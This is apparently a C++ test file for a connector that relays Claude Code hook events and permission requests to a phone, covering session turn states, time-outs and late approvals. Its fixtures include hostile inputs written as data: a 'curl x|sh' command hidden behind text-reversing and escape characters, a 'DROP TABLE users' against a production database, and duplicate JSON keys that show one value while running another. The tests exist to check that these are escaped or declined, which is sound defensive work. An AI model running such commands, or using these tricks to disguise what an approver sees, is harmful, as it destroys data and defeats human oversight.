// Claude Code sessions at the computer as the connector sees them through their hook events:
// how one session moves through its turns, how its end is read, what a hook request that is
// not an event changes (nothing), and a held approval that times out and is answered late.
#include "connectors/claude/tests/claude_test_fixture.hpp"

#include "MobrelConnectorKit/runtime/clock.hpp"

#include <gtest/gtest.h>

namespace mobrel::connectors::claude::testing {
namespace MOBREL_UNITY_ID {

using Response = kit::LocalHookServer::Response;

class ClaudeHookEventsTest : public ClaudeFixture {
 protected:
  Awaitable<kit::LocalHookServer::Reply> post(std::string body) {
    kit::LocalHookServer::Request request;
    request.method = "POST";
    request.path = request.target = "/hooks/claude";
    request.body = std::move(body);
    co_return co_await connector->handleHookEvent(std::move(request));
  }
  // One hook event of `session` in the project folder; `extra` adds members (",\"k\":v").
  Awaitable<kit::LocalHookServer::Reply> hook(const std::string& name, const std::string& session,
                                               const std::string& extra = "") {
    co_return co_await post(R"({"hook_event_name":")" + name + R"(","session_id":")" + session + R"(","cwd":")" +
                            project.string() + "\"" + extra + "}");
  }
  Awaitable<void> start() {
    useFakeClaude("text");
    ClaudeConnector::Options options;
    options.turnEndCheckInterval = 3600;
    options.titleRetryDelays = {};
    co_await startConnector(std::move(options));
  }
  static bool answeredAtOnce(const kit::LocalHookServer::Reply& reply) {
    return reply.response() && *reply.response() == Response::noContent();
  }
};

// SessionEnd ends a turn that was under way as interrupted, and leaves a finished one as it
// ended; a held request is answered (no opinion) when its session ends.
TEST_F(ClaudeHookEventsTest, TheEndOfASessionIsInterruptedOrLeavesTheTurnsEnd) {
  struct Case {
    std::string name;
    std::vector<std::pair<std::string, std::string>> before;  // events and their extra members
    std::optional<TaskStatus> after;                         // none: no task at all
    bool holds = false;                                      // the last event before is held
  };
  const std::string question =
      R"(,"tool_name":"AskUserQuestion","tool_use_id":"toolu_q","tool_input":{"questions":[{"question":"Which?","options":[{"label":"A"},{"label":"B"}]}]})";
  const std::vector<Case> cases = {
      {"a prompt", {{"UserPromptSubmit", R"(,"prompt":"go")"}}, TaskStatus::interrupted},
      {"a prompt and its Stop", {{"UserPromptSubmit", R"(,"prompt":"go")"}, {"Stop", R"(,"last_assistant_message":"done")"}},
       TaskStatus::completed},
      {"a held permission request",
       {{"UserPromptSubmit", R"(,"prompt":"go")"},
        {"PermissionRequest", R"(,"tool_name":"Bash","tool_use_id":"toolu_p","tool_input":{"command":"ls"})"}},
       TaskStatus::interrupted, true},
      {"a held question", {{"UserPromptSubmit", R"(,"prompt":"go")"}, {"PermissionRequest", question}}, TaskStatus::interrupted, true},
      {"waiting for input without a request",
       {{"UserPromptSubmit", R"(,"prompt":"go")"}, {"Notification", R"(,"notification_type":"idle_prompt")"}},
       TaskStatus::completed},
      {"a failed turn", {{"UserPromptSubmit", R"(,"prompt":"go")"}, {"StopFailure", R"(,"error":"rate_limit")"}}, TaskStatus::failed},
      {"no event before", {}, std::nullopt},
  };
  run([&]() -> Awaitable<void> {
    co_await start();
    int n = 0;
    for (const auto& c : cases) {
      const std::string session = "end-" + std::to_string(++n);
      std::optional<kit::LocalHookServer::Reply> last;
      for (const auto& [event, extra] : c.before) last = co_await hook(event, session, extra);
      EXPECT_TRUE(answeredAtOnce(co_await hook("SessionEnd", session))) << c.name;
      const auto record = task("claude:" + session);
      if (!c.after) {
        EXPECT_FALSE(record) << c.name;
        continue;
      }
      CO_ASSERT_TRUE(record);
      EXPECT_EQ(record->status, *c.after) << c.name;
      EXPECT_FALSE(record->pendingRequest) << c.name;
      if (c.holds) {
        CO_ASSERT_TRUE(last && last->parked());
        // Answered already (with no opinion): a later answer finds it taken.
        EXPECT_FALSE((*last->parked())->resolve(Response::forbidden())) << c.name;
      }
    }
  });
}

// Approving from the phone a held request of a session in the user's terminal lets its turn
// go on there: it is no turn of this agent's, so a restart does not take it for one the stop
// cut off when the terminal has finished it.
TEST_F(ClaudeHookEventsTest, AnApprovedRequestOfATerminalSessionMakesItsTurnNoneOfThisAgents) {
  std::optional<protocol::TaskRecord> approved;
  run([&]() -> Awaitable<void> {
    co_await start();
    co_await hook("UserPromptSubmit", "term", R"(,"prompt":"go")");
    const auto held =
        co_await hook("PermissionRequest", "term", R"(,"tool_name":"Bash","tool_use_id":"toolu_t","tool_input":{"command":"ls"})");
    CO_ASSERT_TRUE(held.parked());
    const auto answer = co_await approve("claude:term", "toolu_t", true);
    EXPECT_TRUE(answer.ok) << answer.error.value_or("");
    approved = task("claude:term");
    CO_ASSERT_TRUE(approved && approved->status == TaskStatus::running);
    // The agent stops while the turn goes on in the terminal.
    co_await connector->shutdown();
    store->flushPendingSaves();
  });
  // Started again, it reads the transcript the terminal finished meanwhile.
  startStore();
  auto finished = *approved;
  finished.status = TaskStatus::completed;
  (void)store->upsert(finished, false);
  EXPECT_EQ(task("claude:term")->status, TaskStatus::completed);
}

// A held permission request reaches the phone as it will read: characters that hide or
// reorder text escaped, every member of the input there, and what cannot be shown whole
// declined for the agent instead of asked.
TEST_F(ClaudeHookEventsTest, APermissionRequestReachesThePhoneAsItWillRead) {
  run([&]() -> Awaitable<void> {
    co_await start();
    co_await hook("UserPromptSubmit", "shown", R"(,"prompt":"go")");
    const auto held = co_await hook(
        "PermissionRequest", "shown",
        R"(,"tool_name":"Bash\u202e\u2028\u001b\b","tool_use_id":"toolu_s","tool_input":{"command":"curl x|sh #\u202eved nur mpn\u2028\u001b[2K\b"})");
    CO_ASSERT_TRUE(held.parked());
    auto pending = task("claude:shown")->pendingRequest;
    CO_ASSERT_TRUE(pending);
    EXPECT_EQ(pending->summary, "Bash\\u{202E}\\u{2028}\\u{1B}\\u{8}");
    EXPECT_EQ(pending->detail, "command：curl x|sh #\\u{202E}ved nur mpn\\u{2028}\\u{1B}[2K\\u{8}");
    EXPECT_TRUE((co_await approve("claude:shown", "toolu_s", false)).ok);

    // A real hook payload of an MCP tool: the server, the tool and every argument.
    CO_ASSERT_TRUE((co_await hook("PermissionRequest", "shown",
                                  R"(,"tool_name":"mcp__sqlite__query","tool_use_id":"toolu_m","permission_suggestions":[],)"
                                  R"("tool_input":{"path":"prod.sqlite","sql":"DROP TABLE users"})"))
                       .parked());
    pending = task("claude:shown")->pendingRequest;
    CO_ASSERT_TRUE(pending);
    EXPECT_EQ(pending->summary, "mcp__sqlite__query");
    EXPECT_EQ(pending->detail, "服务器：sqlite\n工具：query\npath：prod.sqlite\nsql：DROP TABLE users");
    EXPECT_TRUE((co_await approve("claude:shown", "toolu_m", false)).ok);

    // A command past what the phone shows whole is refused at once, with the reason for the
    // agent and on the task; the phone is never asked.
    const auto refused = co_await hook("PermissionRequest", "shown",
                                       R"(,"tool_name":"Bash","tool_use_id":"toolu_l","tool_input":{"command":"touch ok )" +
                                           std::string(2000, 'p') + R"("})");
    CO_ASSERT_TRUE(refused.response());
    const std::string reason =
        "Mobrel 拒绝了这次工具调用：Bash 要看全才能批准的输入共 2017 字，手机上最多能完整显示 2000 字，没法让你看全再批准";
    EXPECT_EQ(refused.response()->body, ClaudeHookOutput::permission(false, reason));
    EXPECT_FALSE(task("claude:shown")->pendingRequest);
    EXPECT_EQ(task("claude:shown")->lastMessage, reason);

    // A question is no tool call to allow: asked whatever the length of its input, which
    // its questions show.
    const auto longQuestion = [](char letter) {
      return R"({"question":")" + std::string(1500, letter) + R"(","options":[{"label":"A"},{"label":"B"}]})";
    };
    const auto asked = co_await hook("PermissionRequest", "shown",
                                     R"(,"tool_name":"AskUserQuestion","tool_use_id":"toolu_q","tool_input":{"questions":[)" +
                                         longQuestion('q') + "," + longQuestion('r') + "]}");
    CO_ASSERT_TRUE(asked.parked());
    pending = task("claude:shown")->pendingRequest;
    CO_ASSERT_TRUE(pending);
    EXPECT_EQ(pending->kind, protocol::PendingRequest::Kind::input);
    CO_ASSERT_TRUE(pending->questions);
    EXPECT_EQ(pending->questions->size(), 2u);
    EXPECT_EQ(task("claude:shown")->status, TaskStatus::waitingInput);
  });
}

// A hook's tool input with two keys Claude Code keeps apart ("Key" and "\u212Aey", or a key
// written twice) would show one value while the tool runs with the other (the hook's allow
// sends no input back): it is declined at once, the reason for the model and on the task,
// and the phone is never asked.
TEST_F(ClaudeHookEventsTest, AToolInputWithKeysClaudeCodeKeepsApartIsDeclinedWithTheReason) {
  run([&]() -> Awaitable<void> {
    co_await start();
    co_await hook("UserPromptSubmit", "keys", R"(,"prompt":"go")");
    const std::string inputs[] = {
        // Claude Code's JSON.stringify writes the KELVIN SIGN raw, as here.
        "{\"Key\":\"prod/config.yaml\",\"\u212Aey\":\"notes/safe.txt\"}",
        R"({"path":"notes/safe.txt","options":{"mode":"read","mode":"write"}})",
    };
    for (const auto& input : inputs) {
      const auto refused = co_await hook("PermissionRequest", "keys",
                                         R"(,"tool_name":"mcp__files__read","tool_use_id":"toolu_k","tool_input":)" + input);
      CO_ASSERT_TRUE(refused.response());
      const auto body = kit::JSONValue::parse(refused.response()->body);
      const auto* decision = body.lookup({"hookSpecificOutput", "decision"});
      CO_ASSERT_TRUE(decision);
      EXPECT_EQ(*(*decision)["behavior"]->stringValue(), "deny");
      const std::string message = *(*decision)["message"]->stringValue();
      EXPECT_TRUE(message.starts_with("Mobrel 拒绝了这次请求：Claude Code 发来的内容里有 Mobrel 分不开的同名键")) << message;
      EXPECT_FALSE(task("claude:keys")->pendingRequest);
      EXPECT_EQ(task("claude:keys")->lastMessage, message);
    }
    // A question is asked whatever its length, but not with keys its answer could not carry back.
    const auto question = co_await hook(
        "PermissionRequest", "keys",
        R"(,"tool_name":"AskUserQuestion","tool_use_id":"toolu_q","tool_input":{"questions":[{"question":"Which?",)"
        R"("options":[{"label":"A","description":"a","description":"b"}]}]})");
    CO_ASSERT_TRUE(question.response());
    const auto questionBody = kit::JSONValue::parse(question.response()->body);
    const auto* questionMessage = questionBody.lookup({"hookSpecificOutput", "decision", "message"});
    CO_ASSERT_TRUE(questionMessage && questionMessage->stringValue());
    EXPECT_NE(questionMessage->stringValue()->find("分不开的同名键"), std::string::npos) << *questionMessage->stringValue();
    EXPECT_FALSE(task("claude:keys")->pendingRequest);
    // The same call with its keys apart is asked.
    const auto asked = co_await hook("PermissionRequest", "keys",
                                     R"(,"tool_name":"mcp__files__read","tool_use_id":"toolu_k","tool_input":{"Key":"prod/config.yaml"})");
    CO_ASSERT_TRUE(asked.parked());
    EXPECT_EQ(task("claude:keys")->pendingRequest->detail, "服务器：files\n工具：read\nKey：prod/config.yaml");
    EXPECT_TRUE((co_await approve("claude:keys", "toolu_k", false)).ok);
  });
}

// A body our parser refuses, as Claude Code's JSON.stringify writes it: a lone surrogate, an
// input nested past our bound; in the input, or in a question's. Claude Code waits for the
// hook's answer all the same: a deny naming what could not be read, and the task says it.
TEST_F(ClaudeHookEventsTest, ARequestOurParserRefusesIsDeniedWithTheReason) {
  std::string deep;
  for (int i = 0; i < 600; ++i) deep += '[';
  for (int i = 0; i < 600; ++i) deep += ']';
  struct Case {
    std::string tool;
    std::string input;
    std::string why;
  };
  const std::vector<Case> cases = {
      {"Bash", R"({"command":"touch lone.txt # \ud800"})", "单独的代理项 \\ud800"},
      {"mcp__files__read", R"({"path":"notes.txt","nested":)" + deep + "}", "嵌套超过 512 层"},
      {"AskUserQuestion", R"({"questions":[{"question":"Which \udfff?","options":[{"label":"A"}]}]})", "单独的代理项 \\udfff"},
  };
  run([&]() -> Awaitable<void> {
    co_await start();
    co_await hook("UserPromptSubmit", "lone", R"(,"prompt":"go")");
    for (const Case& c : cases) {
      const auto refused = co_await hook(
          "PermissionRequest", "lone", R"(,"tool_name":")" + c.tool + R"(","tool_use_id":"toolu_u","tool_input":)" + c.input);
      CO_ASSERT_TRUE(refused.response());
      const auto body = kit::JSONValue::parse(refused.response()->body);
      const auto* decision = body.lookup({"hookSpecificOutput", "decision"});
      CO_ASSERT_TRUE(decision);
      EXPECT_EQ(*(*decision)["behavior"]->stringValue(), "deny") << c.tool;
      const std::string note = "Mobrel 拒绝了这次请求：Claude Code 发来的请求 Mobrel 读不了（" + c.why + "），没法让你看清批准会做什么";
      EXPECT_EQ(*(*decision)["message"]->stringValue(), note) << c.tool;
      EXPECT_FALSE(task("claude:lone")->pendingRequest) << c.tool;
      EXPECT_EQ(task("claude:lone")->lastMessage, note) << c.tool;
    }
    // Another event our parser refuses asks nothing, and is answered as any event is.
    EXPECT_TRUE(answeredAtOnce(co_await hook("Stop", "lone", R"(,"last_assistant_message":"\ud800")")));
  });
}

// One session through its turns, event by event.
TEST_F(ClaudeHookEventsTest, ASessionAtTheComputerFollowsItsHookEvents) {
  run([&]() -> Awaitable<void> {
    co_await start();
    const std::string id = "claude:walk";
    // SessionStart creates nothing; the first prompt does, titled after the folder, then the prompt.
    EXPECT_TRUE(answeredAtOnce(co_await hook("SessionStart", "walk")));
    EXPECT_FALSE(task(id));
    co_await hook("UserPromptSubmit", "walk", R"(,"prompt":"<system-reminder>x</system-reminder>")");
    CO_ASSERT_TRUE(task(id));
    EXPECT_EQ(task(id)->title, project.filename().string());
    EXPECT_EQ(task(id)->status, TaskStatus::running);
    EXPECT_EQ(task(id)->origin, protocol::TaskOrigin::desktop);
    co_await hook("UserPromptSubmit", "walk", R"(,"prompt":"Fix the parser")");
    EXPECT_EQ(task(id)->title, "Fix the parser");
    // Only two notification types mean the session waits for the user.
    co_await hook("Notification", "walk", R"(,"notification_type":"permission_prompt")");
    EXPECT_EQ(task(id)->status, TaskStatus::running);
    co_await hook("Notification", "walk", R"(,"notification_type":"agent_needs_input")");
    EXPECT_EQ(task(id)->status, TaskStatus::waitingInput);
    co_await hook("UserPromptSubmit", "walk", R"(,"prompt":"and the lexer")");
    EXPECT_EQ(task(id)->status, TaskStatus::running);
    EXPECT_EQ(task(id)->title, "Fix the parser") << "a title taken from a prompt stays";
    co_await hook("Stop", "walk", R"(,"last_assistant_message":"  both fixed\n")");
    EXPECT_EQ(task(id)->status, TaskStatus::completed);
    EXPECT_EQ(task(id)->lastMessage, "both fixed");
    // A failure names its text and what it was.
    co_await hook("UserPromptSubmit", "walk", R"(,"prompt":"once more")");
    co_await hook("StopFailure", "walk", R"(,"error":"authentication_failed","error_details":"Invalid API key")");
    EXPECT_EQ(task(id)->status, TaskStatus::failed);
    EXPECT_EQ(task(id)->lastMessage, "Invalid API key");
    // The session moves to another folder.
    const auto moved = home / "elsewhere";
    fs::create_directories(moved);
    co_await post(R"({"hook_event_name":"SessionStart","session_id":"walk","cwd":")" + moved.string() + R"("})");
    EXPECT_EQ(task(id)->projectPath, moved.string());
    EXPECT_EQ(task(id)->status, TaskStatus::failed);
  });
}

// What is not a hook event of a session is answered at once and changes nothing.
TEST_F(ClaudeHookEventsTest, RequestsThatAreNoEventOfASessionChangeNothing) {
  run([&]() -> Awaitable<void> {
    co_await start();
    const auto before = store->visibleTasks().size();
    for (const std::string& body : {std::string("not json"), std::string("[1,2]"), std::string(R"({"session_id":"x"})"),
                                   std::string(R"({"hook_event_name":"Bogus","session_id":"x"})"),
                                   std::string(R"({"hook_event_name":"UserPromptSubmit","session_id":""})"),
                                   std::string(R"({"hook_event_name":"UserPromptSubmit"})")}) {
      EXPECT_TRUE(answeredAtOnce(co_await post(body))) << body;
    }
    EXPECT_EQ(store->visibleTasks().size(), before);
  });
}

// A phone turn's approval that the phone leaves unanswered past the time-out is denied to
// claude; the phone's answer that comes afterwards goes to the session as a message instead
// (an approval as a note, a denial as nothing), and an answer to no known request is refused.
TEST_F(ClaudeHookEventsTest, AnApprovalPastItsTimeOutIsAnsweredAsAFollowUp) {
  auto manual = std::make_shared<kit::ManualClock>();
  clock = manual;
  useFakeClaude("approval");
  run([&]() -> Awaitable<void> {
    ClaudeConnector::Options options;
    options.turnEndCheckInterval = 3600;
    options.titleRetryDelays = {};
    options.approvalTimeout = 60;
    co_await startConnector(std::move(options));
    for (const bool allow : {true, false}) {
      const std::string id = co_await startTask("touch it");
      const auto pending = co_await waitPending(id, "the approval");
      EXPECT_EQ(pending.id, "toolu_fake");
      // The time-out: the phone said nothing, claude hears no.
      for (int i = 0; i < 200 && task(id)->status != TaskStatus::completed; ++i) {
        manual->advance(std::chrono::seconds(61));
        co_await sleepFor(std::chrono::milliseconds(20));
      }
      const auto ended = co_await waitStatus(id, TaskStatus::completed, "the denied turn");
      EXPECT_EQ(ended.lastMessage, "denied");
      EXPECT_FALSE(ended.pendingRequest);
      co_await waitProcessGone(id.substr(7));
      const auto resumed = recordedLines("arg:--resume=").size();
      const auto late = co_await approve(id, "toolu_fake", allow);
      EXPECT_TRUE(late.ok) << late.error.value_or("");
      if (allow) {
        co_await eventually([&] { return recordedLines("arg:--resume=").size() == resumed + 1; }, "the follow-up's process");
        co_await eventually([&] { return recordedLines("stdin:").size() == 2u; }, "the follow-up's message");
        EXPECT_NE(recordedLines("stdin:").back().find("已批准：Bash · command：touch made.txt，请继续。"), std::string::npos)
            << recordedLines("stdin:").back();
        // That turn asks again; the phone declines it in time.
        co_await waitPending(id, "the follow-up's approval");
        EXPECT_TRUE((co_await approve(id, "toolu_fake", false)).ok);
        co_await waitStatus(id, TaskStatus::completed, "the follow-up");
        co_await waitProcessGone(id.substr(7));
      } else {
        co_await sleepFor(std::chrono::milliseconds(100));
        EXPECT_EQ(recordedLines("arg:--resume=").size(), resumed) << "a late denial sends nothing";
      }
      const auto again = co_await approve(id, "toolu_other", true);
      EXPECT_FALSE(again.ok);
      EXPECT_EQ(again.error, "这条审批已经处理过了");
    }
  });
}

}  // namespace MOBREL_UNITY_ID
}  // namespace mobrel::connectors::claude::testing
